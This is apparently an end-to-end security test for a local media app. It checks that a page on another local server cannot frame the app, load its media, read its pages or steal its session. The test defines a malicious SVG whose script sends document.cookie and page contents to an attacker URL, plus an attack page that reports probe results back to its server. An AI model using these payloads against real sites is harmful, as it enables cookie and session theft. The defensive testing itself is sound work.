import assert from 'node:assert/strict';
import { mkdirSync, writeFileSync } from 'node:fs';
import { createServer, type Server } from 'node:http';
import type { AddressInfo } from 'node:net';
import path from 'node:path';
import { before, after, describe, it } from 'node:test';
import type { BrowserContext, Locator } from 'playwright-core';

import { makeClip } from '../host/testing/testMedia';

import { openApp, useTestRig, withScreenshotOnFailure } from './harness';
import { enterAndDownload, waitForNotice } from './pages';

/** A 1x1 PNG. */
const PICTURE = Buffer.from(
  'iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mP8z8BQDwAEhQGAhKmMIQAAAABJRU5ErkJggg==',
  'base64',
);
const SVG_NAME = 'media_evil.svg';
const PICTURE_NAME = 'media_picture.png';

/** A picture with a script that, wherever it runs, tells the attacker's server what it could read. */
const evilSvg = (attacker: string) => `<svg xmlns="http://www.w3.org/2000/svg" width="120" height="80">
<rect width="120" height="80" fill="#e91e63"/>
<script>
new Image().src = '${attacker}ran?cookie=' + encodeURIComponent(document.cookie);
fetch('/').then((r) => r.text()).then((t) => { new Image().src = '${attacker}ran?page=' + encodeURIComponent(t); });
</script></svg>`;

interface Seen {
  /** The host name the browser asked the attacker's server by. */
  host: string;
  path: string;
  cookie: string;
}

/** The attacker's own server on another 127.0.0.1 port: its pages, and what reached it. */
interface Attacker {
  port: number;
  seen: Seen[];
  server: Server;
}

/**
 * The attacker's page: a frame of the app with a link to download, the library's picture, video and SVG
 * embedded, and reads of the app's page; it reports each outcome back to its own server.
 */
const attackPage = (app: string, attacker: string, documents: string) => {
  const media = (name: string) => `${app}media?path=${encodeURIComponent(path.join(documents, name))}`;
  return `<!doctype html><html><body>
<iframe id="frame" src="${app}?url=${encodeURIComponent(`${attacker}attack.mp4`)}"></iframe>
<img id="picture" src="${media(PICTURE_NAME)}">
<img id="svg" src="${media(SVG_NAME)}">
<video id="video" src="${media('clip.mp4')}"></video>
<script>
const outcome = {};
const loaded = (id, event) => new Promise((resolve) => {
  const element = document.getElementById(id);
  element.addEventListener(event, () => resolve('loaded'));
  element.addEventListener('error', () => resolve('refused'));
});
const read = (mode) => fetch('${app}', { mode, credentials: 'include' }).then(
  async (response) => response.type + ':' + (await response.text()),
  () => 'refused',
);
Promise.all([
  loaded('picture', 'load'), loaded('svg', 'load'), loaded('video', 'loadeddata'), read('cors'), read('no-cors'),
  new Promise((resolve) => document.getElementById('frame').addEventListener('load', () => resolve('frame ended'))),
]).then(([picture, svg, video, cors, noCors, frame]) => {
  Object.assign(outcome, { picture, svg, video, cors, noCors, frame });
  window.outcome = outcome;
  new Image().src = '${attacker}outcome?' + new URLSearchParams(outcome);
});
</script></body></html>`;
};

describe('a page of another local server', () => {
  const attacker = {} as Attacker;
  const clipsFetched = () => attacker.seen.filter(({ path: seen }) => seen.startsWith('/attack.mp4'));
  const scriptRan = () => attacker.seen.filter(({ path: seen }) => seen.startsWith('/ran'));
  let documents = '';

  before(async () => {
    attacker.seen = [];
    attacker.server = createServer((request, response) => {
      const url = new URL(request.url ?? '/', 'http://127.0.0.1');
      attacker.seen.push({
        host: request.headers.host ?? '',
        path: request.url ?? '',
        cookie: request.headers.cookie ?? '',
      });
      const origin = `http://${request.headers.host}/`;
      if (url.pathname === '/attack.html') {
        response.writeHead(200, { 'Content-Type': 'text/html' });
        response.end(attackPage(rig.host.url, origin, documents));
      } else if (url.pathname === '/open.html') {
        const svg = `${rig.host.url}media?path=${encodeURIComponent(path.join(documents, SVG_NAME))}`;
        response.writeHead(200, { 'Content-Type': 'text/html' });
        response.end(`<!doctype html><a id="open" href="${svg}" target="_blank">the picture</a>`);
      } else {
        response.writeHead(404).end();
      }
    });
    await new Promise<void>((resolve) => attacker.server.listen(0, '127.0.0.1', resolve));
    attacker.port = (attacker.server.address() as AddressInfo).port;
  });
  after(() => new Promise<void>((resolve) => attacker.server.close(() => resolve())));

  const rig = useTestRig(async (dir) => [await makeClip(path.join(dir, 'clip.mp4'))], {
    prepareDataDir: (dataDir) => {
      documents = path.join(dataDir, 'documents');
      mkdirSync(documents, { recursive: true });
      // Downloaded earlier; the app adopts them at start.
      writeFileSync(path.join(documents, SVG_NAME), evilSvg(`http://127.0.0.1:${attacker.port}/`));
      writeFileSync(path.join(documents, PICTURE_NAME), PICTURE);
    },
  });

  /** The width of the picture the element shows, as this page loads it; 0 when it does not load. */
  const pictureWidth = (picture: Locator) =>
    picture.evaluate(
      (element) =>
        new Promise<number>((resolve) => {
          const shown = [element, ...Array.from(element.querySelectorAll('*'))]
            .map((node) => /^url\("(.*)"\)$/.exec(getComputedStyle(node).backgroundImage)?.[1])
            .find((url) => url !== undefined);
          if (shown === undefined) return resolve(0);
          const image = new Image();
          image.onload = () => resolve(image.naturalWidth);
          image.onerror = () => resolve(0);
          image.src = shown;
        }),
    );

  const secretsOf = async (context: BrowserContext) => [
    rig.host.token,
    ...(await context.cookies()).map(({ value }) => value),
  ];

  it('frames, embeds and opens nothing of the app, downloads nothing, and reads no secret', async () => {
    const app = await openApp(rig.browser, rig.host);
    const { context, page } = app;
    const violations: string[] = [];
    // The app's own pages break no rule of their policy (the attacker's pages are told of theirs being broken).
    context.on('console', (message) => {
      const ofTheApp = message.page()?.url().startsWith(rig.host.url) ?? false;
      if (ofTheApp && /Content Security Policy/i.test(message.text())) violations.push(message.text());
    });
    await withScreenshotOnFailure(app, 'origin-attack', async () => {
      // The user's own look at the downloaded SVG: in its tile and in the viewer, with no script of it run.
      const tile = page.getByTestId('media-tile').filter({ hasText: SVG_NAME });
      await tile.getByTestId('thumbnail-image').waitFor();
      await page.waitForFunction(
        (name) =>
          Array.from(document.querySelectorAll('[data-testid="media-tile"]'))
            .find((element) => element.textContent?.includes(name))
            ?.querySelector('[data-testid="thumbnail-image"] [style*="url("]') != null,
        SVG_NAME,
      );
      assert.equal(await pictureWidth(tile.getByTestId('thumbnail-image')), 120, 'the tile shows the SVG');
      await tile.getByTestId('thumbnail').click();
      await page.getByTestId('viewer-image').waitFor();
      assert.equal(await pictureWidth(page.getByTestId('viewer-image')), 120, 'the viewer shows the SVG');
      assert.equal((await context.cookies()).length, 1, 'one session');
      await page.close();

      // At loopback, and at a .localhost name an attacker could guess.
      for (const origin of [`http://127.0.0.1:${attacker.port}`, `http://kelvora.localhost:${attacker.port}`]) {
        const attack = await context.newPage();
        await attack.goto(`${origin}/attack.html`);
        await attack.waitForFunction(() => 'outcome' in window, null, { timeout: 30_000 });
        const outcome = (await attack.evaluate(() => (window as unknown as { outcome: object }).outcome)) as Record<
          string,
          string
        >;
        assert.deepEqual(
          outcome,
          {
            picture: 'refused',
            svg: 'refused',
            video: 'refused',
            cors: 'refused',
            noCors: 'refused',
            frame: 'frame ended',
          },
          origin,
        );
        const frame = attack.frames().find((candidate) => candidate !== attack.mainFrame());
        assert.equal(await frame?.locator('[data-testid="home-page"]').count(), 0, `${origin}: the app in a frame`);
        await attack.close();
      }

      // A link on the attacker's page to the SVG: the tab gets a file to save, and no script of it runs.
      const opener = await context.newPage();
      await opener.goto(`http://127.0.0.1:${attacker.port}/open.html`);
      const saved = context.waitForEvent('page').then((tab) => tab.waitForEvent('download'));
      await opener.click('#open');
      assert.equal((await saved).suggestedFilename(), SVG_NAME);
      await opener.close();

      // So does the user's own opening of it in a tab.
      const own = await context.newPage();
      const download = own.waitForEvent('download');
      await own.goto(`${rig.host.url}media?path=${encodeURIComponent(path.join(documents, SVG_NAME))}`).catch(() => {});
      assert.equal((await download).suggestedFilename(), SVG_NAME);
      await own.close();

      // The app still downloads what the user asks for; what the frame asked for never started.
      const control = await context.newPage();
      await control.goto(rig.host.url);
      await control.getByTestId('home-page').waitFor();
      await enterAndDownload(control, rig.media.url('clip.mp4'));
      await waitForNotice(control, 'Download Success');
      assert.equal(await control.getByTestId('media-tile').count(), 3);
      await control.close();
    });
    const secrets = await secretsOf(context);
    await context.close();

    assert.deepEqual(clipsFetched(), [], 'the frame started no download');
    assert.deepEqual(scriptRan(), [], 'no script of the SVG ran');
    assert.ok(
      attacker.seen.every(({ path: seen }) => !secrets.some((secret) => seen.includes(secret))),
      'a secret reached an address of the attacker',
    );
    // Cookies do not tell ports apart, so only a host name of the data directory's own, which the attacker
    // cannot read, keeps the session from the attacker's server.
    for (const host of [`127.0.0.1:${attacker.port}`, `kelvora.localhost:${attacker.port}`]) {
      const seen = attacker.seen.filter((request) => request.host === host);
      assert.ok(seen.length > 0, host);
      assert.ok(
        seen.every(({ cookie }) => !secrets.some((secret) => cookie.includes(secret))),
        `a secret reached the attacker at ${host}`,
      );
    }
    assert.deepEqual(violations, []);
  });
});
